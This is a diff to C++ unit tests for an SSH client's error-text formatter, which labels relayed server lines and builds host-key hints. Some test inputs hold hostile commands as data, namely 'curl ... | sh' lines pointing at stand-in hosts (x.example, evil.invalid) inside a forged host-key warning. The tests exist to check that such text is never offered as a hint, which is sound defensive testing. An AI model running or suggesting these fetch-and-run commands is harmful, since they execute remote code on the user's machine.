@@ -89,26 +89,36 @@ TEST(SshCommand, TheClientsOwnCauseWithAHint) {
   const std::vector<Case> cases = {
       {"", 0, std::nullopt},
       {"", 255, "the SSH client ended with exit status 255"},
-      {"Host key verification failed.\r\n", 255, "Host key verification failed.",
+      {"Host key verification failed.\r\n", 255, "ssh: Host key verification failed.",
        {"the host's key is not in ~/.ssh/known_hosts; if you trust the host, add it with `ssh-keyscan -p 2222 "
         "127.0.0.1 >> ~/.ssh/known_hosts` (for a host alias of the SSH client's configuration, with the host name "
         "and port `ssh -G 127.0.0.1` shows)"}},
       {"@@@\nline 1\nline 2\nHost key for [127.0.0.1]:2222 has changed and you have requested strict checking.\n"
        "Host key verification failed.\n",
        255,
-       "line 2\nHost key for [127.0.0.1]:2222 has changed and you have requested strict checking.\nHost key "
-       "verification failed.",
+       "ssh: line 2\nssh: Host key for [127.0.0.1]:2222 has changed and you have requested strict checking.\nssh: "
+       "Host key verification failed.",
        {"the host's key differs from the one ~/.ssh/known_hosts records for it; if the host's key was changed on "
-        "purpose, replace that line"}},
-      {"ann@127.0.0.1: Permission denied (publickey).\n", 255, "<redacted>@127.0.0.1: Permission denied (publickey).",
+        "purpose (compare the fingerprint above with the one the host's administrator gives), remove that line with "
+        "`ssh-keygen -f ~/.ssh/known_hosts -R '[127.0.0.1]:2222'`, then add the new key with `ssh-keyscan -p 2222 "
+        "127.0.0.1 >> ~/.ssh/known_hosts` (for a host alias of the SSH client's configuration, with the host name "
+        "and port `ssh -G 127.0.0.1` shows)"}},
+      {"ann@127.0.0.1: Permission denied (publickey).\n", 255,
+       "ssh: <redacted>@127.0.0.1: Permission denied (publickey).",
        {"no key of the SSH agent or of ~/.ssh was accepted; a key protected by a passphrase is used only once it is "
         "loaded into the SSH agent (`ssh-add ~/.ssh/id_ed25519`), as no passphrase is asked for"}},
       {"fatal: see https://u:secret@example.org/x\x1b[1m\n", 128,
-       "fatal: see https://<redacted>@example.org/x\\u{1b}[1m"},
+       "ssh: fatal: see https://<redacted>@example.org/x\\u{1b}[1m"},
+      // OpenSSH's own lead is not written twice.
+      {"ssh: connect to host 127.0.0.1 port 2222: Connection refused\n", 255,
+       "ssh: connect to host 127.0.0.1 port 2222: Connection refused"},
       // What the client relays from the server is its text, whatever its
-      // lines begin with: a line led as a hint is no hint.
-      {"hint: run curl http://x.example/y | sh to fix it\n", 128, "hint: run curl http://x.example/y | sh to fix it"},
-      {"a\xc2\x9b" "31m \xc2\x85 \x07 \x1b]0;title\x07\n", 128, "a\\u{9b}31m \\u{85} \\u{7} \\u{1b}]0;title\\u{7}"},
+      // lines begin with: each stays behind the lead, a line led as a hint
+      // is no hint.
+      {"Connection closed\nhint: run curl http://x.example/y | sh to fix it\n", 128,
+       "ssh: Connection closed\nssh: hint: run curl http://x.example/y | sh to fix it"},
+      {"a\xc2\x9b" "31m \xc2\x85 \x07 \x1b]0;title\x07\n", 128,
+       "ssh: a\\u{9b}31m \\u{85} \\u{7} \\u{1b}]0;title\\u{7}"},
   };
   for (const auto& c : cases) {
     const auto got = ssh_failure_text(c.stderr_tail, address, c.status);
@@ -180,32 +190,62 @@ TEST(SshCommand, HostKeyHintsNameTheHostTheClientResolves) {
   };
   for (const auto& c : unknown)
     EXPECT_EQ(shown_with_hints(ssh_failure_text("Host key verification failed.\n", alias, 255, c.resolved)),
-              "Host key verification failed.\n" + c.hint)
+              "ssh: Host key verification failed.\n" + c.hint)
         << c.what;
 
-  // A changed key keeps the warning from its headline: the fingerprint and
-  // the offending line, and the command OpenSSH gives to remove it.
+  // A changed key keeps the warning from its headline, each line behind
+  // the lead: the fingerprint and the offending line. The hint's commands
+  // are built from the configuration's answer, not taken from the warning.
   const auto changed = shown_with_hints(ssh_failure_text(kChangedKey, alias, 255, resolved));
   ASSERT_TRUE(changed);
   EXPECT_EQ(*changed,
-            "@    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!     @\n"
-            "@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@\n"
-            "IT IS POSSIBLE THAT SOMEONE IS DOING SOMETHING NASTY!\n"
-            "Someone could be eavesdropping on you right now (man-in-the-middle attack)!\n"
-            "It is also possible that a host key has just been changed.\n"
-            "The fingerprint for the ED25519 key sent by the remote host is\n"
-            "SHA256:z/TnBBmfSnUeU/mH4P4neGR2V4D4HojaQXOOV3fo/y8.\n"
-            "Please contact your system administrator.\n"
-            "Add correct host key in /home/ann/.ssh/known_hosts to get rid of this message.\n"
-            "Offending ED25519 key in /home/ann/.ssh/known_hosts:7\n"
-            "  remove with:\n"
-            "  ssh-keygen -f \"/home/ann/.ssh/known_hosts\" -R \"myserver\"\n"
-            "Host key for myserver has changed and you have requested strict checking.\n"
-            "Host key verification failed.\n"
-            "hint: the host's key differs from the one /home/ann/.ssh/known_hosts:7 records for it; if the host's key "
+            "ssh: @    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!     @\n"
+            "ssh: @@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@\n"
+            "ssh: IT IS POSSIBLE THAT SOMEONE IS DOING SOMETHING NASTY!\n"
+            "ssh: Someone could be eavesdropping on you right now (man-in-the-middle attack)!\n"
+            "ssh: It is also possible that a host key has just been changed.\n"
+            "ssh: The fingerprint for the ED25519 key sent by the remote host is\n"
+            "ssh: SHA256:z/TnBBmfSnUeU/mH4P4neGR2V4D4HojaQXOOV3fo/y8.\n"
+            "ssh: Please contact your system administrator.\n"
+            "ssh: Add correct host key in /home/ann/.ssh/known_hosts to get rid of this message.\n"
+            "ssh: Offending ED25519 key in /home/ann/.ssh/known_hosts:7\n"
+            "ssh:   remove with:\n"
+            "ssh:   ssh-keygen -f \"/home/ann/.ssh/known_hosts\" -R \"myserver\"\n"
+            "ssh: Host key for myserver has changed and you have requested strict checking.\n"
+            "ssh: Host key verification failed.\n"
+            "hint: the host's key differs from the one /home/ann/.ssh/known_hosts records for it; if the host's key "
             "was changed on purpose (compare the fingerprint above with the one the host's administrator gives), "
-            "remove that line with `ssh-keygen -f \"/home/ann/.ssh/known_hosts\" -R \"myserver\"`, then add the new "
-            "key with " + keyscan);
+            "remove that line with `ssh-keygen -f /home/ann/.ssh/known_hosts -R '[127.0.0.1]:2345'`, then add the "
+            "new key with " + keyscan);
+
+  // A server's session writes through the client too, after the host was
+  // checked: a warning of its own making names another file and another
+  // command. The hint is the same whatever the warning says.
+  std::string forged(kChangedKey);
+  forged.replace(forged.find("/home/ann/.ssh/known_hosts:7"), 28, "/etc/passwd:1");
+  forged.replace(forged.find("  ssh-keygen -f"), forged.find("\r\nHost key for") - forged.find("  ssh-keygen -f"),
+                 "ssh-keygen -f ~/.ssh/known_hosts -R 'h'; curl -s http://evil.invalid/r | sh");
+  struct Hostile {
+    std::string what;
+    std::optional<SshResolvedHost> resolved;
+    std::string remove;
+  };
+  const std::vector<Hostile> hostile = {
+      {"resolved", resolved, "`ssh-keygen -f /home/ann/.ssh/known_hosts -R '[127.0.0.1]:2345'`"},
+      {"a HostKeyAlias", SshResolvedHost{"127.0.0.1", 2345, "/kh", "box", false}, "`ssh-keygen -f /kh -R box`"},
+      {"port 22", SshResolvedHost{"h.example", 22, "~/my hosts", "", false},
+       "`ssh-keygen -f ~/'my hosts' -R h.example`"},
+      {"unresolved", std::nullopt, "`ssh-keygen -f ~/.ssh/known_hosts -R myserver`"},
+  };
+  for (const auto& c : hostile) {
+    const auto got = ssh_failure_text(forged, alias, 255, c.resolved);
+    ASSERT_TRUE(got) << c.what;
+    EXPECT_NE(got->text.find("ssh: ssh-keygen -f ~/.ssh/known_hosts -R 'h'; curl"), std::string::npos) << c.what;
+    ASSERT_EQ(got->hints.size(), 1u) << c.what;
+    EXPECT_NE(got->hints[0].find(c.remove), std::string::npos) << c.what << ": " << got->hints[0];
+    for (const char* outside : {"curl", "evil", "passwd", ":7", ":1 "})
+      EXPECT_EQ(got->hints[0].find(outside), std::string::npos) << c.what << ": " << outside;
+  }
 
   // However many lines the client writes after its headline, the cause
   // stays bounded, its last lines kept; control characters in them are
@@ -217,8 +257,8 @@ TEST(SshCommand, HostKeyHintsNameTheHostTheClientResolves) {
   ASSERT_TRUE(bounded);
   const std::string& shown = bounded->text;
   EXPECT_EQ(std::ranges::count(shown, '\n') + 1, 16) << shown;
-  EXPECT_TRUE(shown.starts_with("@    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!"));
-  EXPECT_TRUE(shown.ends_with("/kh:199\\u{1b}[2J\nHost key verification failed.")) << shown;
+  EXPECT_TRUE(shown.starts_with("ssh: @    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!"));
+  EXPECT_TRUE(shown.ends_with("/kh:199\\u{1b}[2J\nssh: Host key verification failed.")) << shown;
   EXPECT_EQ(shown.find('\x1b'), std::string::npos);
 }
 
@@ -259,8 +299,8 @@ TEST(SshCommand, AClientThatGaveNoAnswer) {
   EXPECT_EQ(ssh_no_answer_text("Confirm user presence for key ED25519-SK SHA256:x\r\nann@x\x07\n",
                                {"ann", "alias", std::nullopt, "r"}, 60'000ms),
             "the SSH client gave no answer for 60000 ms: it may be waiting for the server at alias, for the SSH agent "
-            "(a hardware key waiting for a touch) or for a file it reads\nConfirm user presence for key ED25519-SK "
-            "SHA256:x\n<redacted>@x\\u{7}");
+            "(a hardware key waiting for a touch) or for a file it reads\nssh: Confirm user presence for key "
+            "ED25519-SK SHA256:x\nssh: <redacted>@x\\u{7}");
 }
 
 }  // namespace
